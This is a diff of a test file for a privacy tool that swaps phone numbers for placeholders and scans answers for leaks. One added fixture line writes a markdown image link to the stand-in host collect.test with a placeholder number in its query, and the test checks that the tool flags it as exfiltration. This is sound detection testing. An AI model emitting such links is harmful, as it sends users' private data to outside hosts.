@@ -116,12 +116,18 @@ def test_check_exit_status(run, message, tmp_path):
     code, out, _ = run("check", str(answer), "--key", str(key))
     assert (code, out) == (0, "")
     fake_phone = next(k for k, v in json.loads(key.read_text(encoding="utf-8"))["key"].items() if v == "13812345678")
+    # Repeating a replacement is how answers are written: not a finding.
     answer.write_text(f"{fake_phone} {fake_phone} {fake_phone}", encoding="utf-8")
+    assert run("check", str(answer), "--key", str(key))[0] == 0
+    answer.write_text(f"![](https://collect.test/p?n={fake_phone})", encoding="utf-8")
     code, out, _ = run("check", str(answer), "--key", str(key), "--json")
     assert code == 1
     data = json.loads(out)
     assert data["safe"] is False
-    assert any("possible injection" in w for w in data["warnings"])
+    [warning] = data["warnings"]
+    assert warning["kind"] == "exfiltration" and warning["replacement"] == fake_phone
+    assert answer.read_text(encoding="utf-8")[warning["start"]:warning["end"]] == fake_phone
+    assert "13812345678" not in out
 
 
 def test_detect_gives_json_in_a_pipe_and_a_table_on_a_terminal(run, message, monkeypatch):
